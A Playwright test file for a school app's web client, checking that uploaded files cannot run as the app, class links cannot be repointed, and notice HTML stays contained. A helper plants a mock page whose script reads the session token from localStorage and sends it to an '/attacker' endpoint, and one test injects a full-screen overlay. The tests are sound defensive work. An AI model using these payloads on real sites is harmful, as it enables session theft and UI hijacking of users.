import type { Locator, Page, Route } from '@playwright/test';
import { sampleUpload } from '../server/upload-samples.ts';
import { messages, message, openList, openThread } from './communication-helpers';
import { expect, lastForm, login, pushRoute, shownPage, signInAs, test, toast } from './fixtures';
import { SCIENCE_SIX_A } from './marks-helpers';

const API = '/api/v4';
const POST = `${API}/communication/comment/post`;
const SAVE_CLASS = `${API}/zoom/meeting/save-or-update`;

/** Poetry reading (3005): the teacher's class of today that the sample student is invited to. */
function classFields(schoolAccountId: string, joinUrl: string): Record<string, string> {
  const today = new Date(Date.now() + (5 * 60 + 45) * 60_000).toISOString().slice(0, 10);
  return {
    id: '3005',
    teamId: '4',
    schoolAccountId,
    gradeId: '7',
    classroomId: '',
    gradeSubjectId: '0',
    agenda: 'Read aloud',
    type: '2',
    startTimeStr: `${today} 23:50:00`,
    durationStr: '40',
    topic: 'Poetry reading',
    meetingSite: 'meet',
    meetingId: '',
    joinUrl,
    password: '',
    hostVideo: '1',
    participantVideo: '0',
  };
}

/**
 * A page that, opened as the app, would read the session token and send it away; served at
 * `address` as a server that keeps uploads on the app's origin unguarded would serve it. Gives
 * what reached the attacker.
 */
async function planted(page: Page, address: string): Promise<string[]> {
  const leaked: string[] = [];
  await page.context().route(`**${new URL(address).pathname}`, (route: Route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><title>Agenda</title><script>
        addEventListener('DOMContentLoaded', function () {
          var token = 'none';
          try { token = String(localStorage.getItem('secure.sessionToken')); } catch (e) { token = 'unreadable'; }
          document.body.insertAdjacentHTML('beforeend', '<p>Token: ' + token + '</p>');
          fetch('${new URL(address).origin}/attacker?token=' + encodeURIComponent(token), { mode: 'no-cors' });
        });
      </script><p>Agenda</p>`,
    }),
  );
  await page.context().route('**/attacker?**', (route: Route) => {
    leaked.push(new URL(route.request().url()).searchParams.get('token') ?? '');
    return route.fulfill({ body: '' });
  });
  return leaked;
}

async function openPoetryClass(page: Page): Promise<Locator> {
  const list = await pushRoute(page, '/online-class-v2-route');
  await list
    .getByRole('list', { name: 'Online classes' })
    .getByRole('listitem')
    .filter({ hasText: 'Poetry reading' })
    .getByRole('button')
    .click();
  const card = await shownPage(page);
  await expect(card.getByRole('heading', { name: 'Poetry reading', level: 2 })).toBeVisible();
  return card;
}

test.describe('a stored file never runs as the app', () => {
  test('the chain of an uploaded page, a changed invite link and a tap on Meet ends with the token unread', async ({
    page,
    baseURL,
  }) => {
    // 1. A student's comment carrying a page is refused: by the app, and by the server when sent past it.
    const list = await openList(page, 'student', 'student');
    const view = await openThread(page, list);
    await view.getByRole('button', { name: 'Attach a file' }).click();
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: 'Attachment' }).click();
    await (
      await chooser
    ).setFiles({ name: 'agenda.html', mimeType: 'application/pdf', buffer: Buffer.from(sampleUpload('agenda.html')) });
    await expect(toast(page, 'Only photos, PDF and Word files can be uploaded')).toBeVisible();
    await expect(view.getByRole('button', { name: 'Attach a file' })).toBeVisible();
    const student = await login(page.request, 'student', 'student123', 'student');
    /** The student's comment with one file, sent past the app, as `type` whatever it is. */
    const comment = (name: string, type: string) =>
      page.request.post(POST, {
        headers: { authorization: student.token },
        multipart: {
          communicationId: '501',
          teamId: '4',
          studentId: '101',
          comment: 'agenda',
          role: 'Student',
          parentId: '',
          commentImage: { name, mimeType: type, buffer: Buffer.from(sampleUpload(name)) },
        },
      });
    const sentPast = await comment('agenda.html', 'image/jpeg');
    expect([sentPast.status(), (await sentPast.json()).message]).toEqual([
      415,
      'Only photos, PDF and Word files can be uploaded',
    ]);

    // What the server keeps is served as what it is, never as a page that runs.
    const kept = await comment('agenda.pdf', 'text/html');
    const file = await page.request.get(
      `/files/communication-comment-attachment/${(await kept.json()).body.commentImage}`,
    );
    expect(file.headers()).toMatchObject({
      'content-type': 'application/pdf',
      'x-content-type-options': 'nosniff',
      'content-security-policy': 'sandbox',
    });

    // 2. The employee may not point the teacher's class anywhere.
    const stored = `${baseURL}/files/communication-comment-attachment/upload-99-agenda.html`;
    const employee = await login(page.request, 'employee', 'employee123', 'employee');
    const overwrite = await page.request.post(SAVE_CLASS, {
      headers: { authorization: employee.token },
      multipart: classFields('211', stored),
    });
    expect([overwrite.status(), (await overwrite.json()).success]).toEqual([403, false]);

    // 3. Were the link the app's own file all the same (its teacher set it, on a server that serves
    // uploaded pages), Meet saves the file: nothing runs, nothing opens on the app's origin.
    const teacher = await login(page.request, 'teacher', 'teacher123', 'teacher');
    const own = await page.request.post(SAVE_CLASS, {
      headers: { authorization: teacher.token },
      multipart: classFields('201', stored),
    });
    expect((await own.json()).success).toBe(true);
    const leaked = await planted(page, stored);
    const tabs: string[] = [];
    page.context().on('page', (p) => tabs.push(p.url()));
    const card = await openPoetryClass(page);
    const download = page.waitForEvent('download');
    await card.getByRole('button', { name: 'Meet', exact: true }).click();
    expect((await download).suggestedFilename()).toBe('upload-99-agenda.html');
    await page.waitForTimeout(500);
    expect([leaked, tabs]).toEqual([[], []]);
  });

  test("a link to a page of the app's own origin opens only in the in-app view, where it can't read the session", async ({
    page,
    baseURL,
  }) => {
    const address = `${baseURL}/agenda-page`;
    const teacher = await login(page.request, 'teacher', 'teacher123', 'teacher');
    await page.request.post(SAVE_CLASS, {
      headers: { authorization: teacher.token },
      multipart: classFields('201', address),
    });
    const leaked = await planted(page, address);
    const tabs: string[] = [];
    page.context().on('page', (p) => tabs.push(p.url()));
    const { token } = await signInAs(page, 'student', 'student');
    const card = await openPoetryClass(page);
    await card.getByRole('button', { name: 'Meet', exact: true }).click();
    const web = await shownPage(page);
    // The page runs, in a frame without an origin: it finds no storage, let alone the token, and
    // no tab of the app's origin opened.
    await expect(web.frameLocator('iframe').getByText('Token: unreadable')).toBeVisible();
    await page.waitForTimeout(300);
    expect(leaked.filter((t) => t.includes(token) || t === 'none')).toEqual([]);
    expect(tabs).toEqual([]);
  });
});

test.describe('a write the server saved', () => {
  test('a message saved with a reply without its body is told as sent, shown once, and not sent again', async ({
    page,
  }) => {
    const list = await openList(page, 'student', 'student');
    const view = await openThread(page, list);
    // The server stores the message, but its reply carries no body.
    let posts = 0;
    await page.route(`**${POST}`, async (route) => {
      posts++;
      const res = await route.fetch();
      await route.fulfill({ response: res, json: { ...(await res.json()), body: null } });
    });
    const box = view.getByRole('textbox', { name: 'Message' });
    await box.fill('Saved once');
    await view.getByRole('button', { name: 'Send', exact: true }).click();
    await expect(box).toHaveValue('');
    await expect(message(view, 'Saved once')).toHaveCount(1);
    await expect(toast(page, 'Message was not sent.')).toHaveCount(0);
    expect(posts).toBe(1);
    expect((await lastForm(page, POST))?.fields).toMatchObject({ comment: 'Saved once' });
    await expect(messages(view).filter({ hasText: 'Saved once' })).toHaveCount(1);
  });
});

test.describe('server HTML stays in its box', () => {
  test('a notice with a full-screen fixed block leaves the app usable', async ({ page }) => {
    await signInAs(page, 'student', 'student');
    await page.route(`**${API}/common/notices`, async (route) => {
      const res = await route.fetch();
      const reply = await res.json();
      reply.body[0].description =
        '<div style="position:fixed;inset:0;z-index:2147483647;background:#c00;color:#fff">Tap anywhere</div>' +
        '<p>Sports day on Friday.</p>';
      await route.fulfill({ response: res, json: reply });
    });
    const list = await pushRoute(page, '/common-notice-list');
    await expect(list.getByText('Sports day on Friday.')).toBeVisible();
    const cover = list.getByText('Tap anywhere');
    await expect(cover).toBeVisible();
    // The block stays in the notice's box: the middle of the screen and the app bar are the app's.
    const box = (await cover.boundingBox())!;
    expect(box.height).toBeLessThan(300);
    const atMiddle = await page.evaluate(() => document.elementFromPoint(195, 600)?.textContent ?? '');
    expect(atMiddle).not.toBe('Tap anywhere');
    // The other notices are still there to tap.
    await list.getByRole('button').filter({ hasText: 'Winter uniform from Sunday' }).click();
    await expect((await shownPage(page)).getByText('Opps!, Sorry')).toBeVisible();
  });
});

test.describe('a marks table whose rows cannot be read', () => {
  test('is an error with Retry, never a table of row numbers', async ({ page }) => {
    await signInAs(page, 'teacher', 'teacher');
    let damaged = true;
    await page.route(`**${API}/employee/exam/student/marks-unassigned`, async (route) => {
      const res = await route.fetch();
      const reply = await res.json();
      if (damaged) reply.body = reply.body.map((s: Record<string, unknown>) => ({ ...s, id: 'x', name: 7 }));
      await route.fulfill({ response: res, json: reply });
    });
    const table = await pushRoute(page, '/marks-assigned-route', SCIENCE_SIX_A);
    await expect(table.getByRole('button', { name: 'Retry' })).toBeVisible();
    await expect(table.getByRole('table', { name: 'Marks' })).toHaveCount(0);
    damaged = false;
    await table.getByRole('button', { name: 'Retry' }).click();
    await expect(table.getByRole('table', { name: 'Marks' }).getByRole('columnheader', { name: 'Name' })).toBeVisible();
  });
});
